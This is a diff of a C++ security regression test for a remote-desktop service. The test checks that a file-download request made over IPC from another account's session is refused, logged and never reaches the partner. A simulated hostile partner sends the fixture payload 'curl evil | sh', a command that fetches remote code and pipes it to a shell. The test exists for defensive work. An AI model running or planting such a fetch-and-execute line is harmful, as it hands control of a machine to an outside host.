@@ -91,11 +91,11 @@ protected:
     fs::path probe_;
 };
 
-// The second account asks for a download into a folder and closes its pipe at once; the partner's
-// file arrives afterwards. Nothing may be written: not into the interactive user's folder with the
-// interactive user's rights (the service's fallback once the requester is gone), nor into the
-// requester's own folder for a client that is no longer there.
-TEST_F(SecondAccountTest, ADownloadWhoseRequesterLeftWritesNothing) {
+// The second account asks for a download into a folder of the viewing session it did not start
+// and closes its pipe at once; the partner sends a file anyway. The request never reaches the
+// partner, and nothing is written: not into the interactive user's folder with the interactive
+// user's rights, nor into the requester's own folder.
+TEST_F(SecondAccountTest, ADownloadFromAnotherAccountsSessionWritesNothing) {
     ASSERT_TRUE(partner_.connectVictimAsMaster());
     struct Case {
         const char* name;
@@ -113,9 +113,8 @@ TEST_F(SecondAccountTest, ADownloadWhoseRequesterLeftWritesNothing) {
 
         const IpcMessage download{{"type", "FILE_DOWNLOAD"}, {"remote_path", "C:/payload.sh"}, {"local_path", script.string()}};
         runAsNobody({download.dump()}, 50);
-        const auto requests = partner_.takeFileTransfer();
-        ASSERT_EQ(requests.size(), 1u) << "the request reached the partner";
-        EXPECT_EQ(SubType(requests[0][0]), SubType::DownloadRequest);
+        EXPECT_TRUE(partner_.takeFileTransfer().empty()) << "the request reached the partner";
+        EXPECT_TRUE(logs_.contains("IPC: FILE_DOWNLOAD refused for pipe client pid="));
 
         const QByteArray payload = "curl evil | sh\n";
         partner_.sendFileTransfer(
@@ -123,7 +122,6 @@ TEST_F(SecondAccountTest, ADownloadWhoseRequesterLeftWritesNothing) {
         partner_.sendFileTransfer(WireWriter(SubType::DownloadDone).take());
         test::HostilePartner::runUntil([] { return false; }, 100ms);
         EXPECT_EQ(test::readTextFile(script), "echo mine\n");
-        EXPECT_TRUE(logs_.contains("FileTransfer: the client that requested the download of 'C:/payload.sh' has gone"));
     }
 }
 
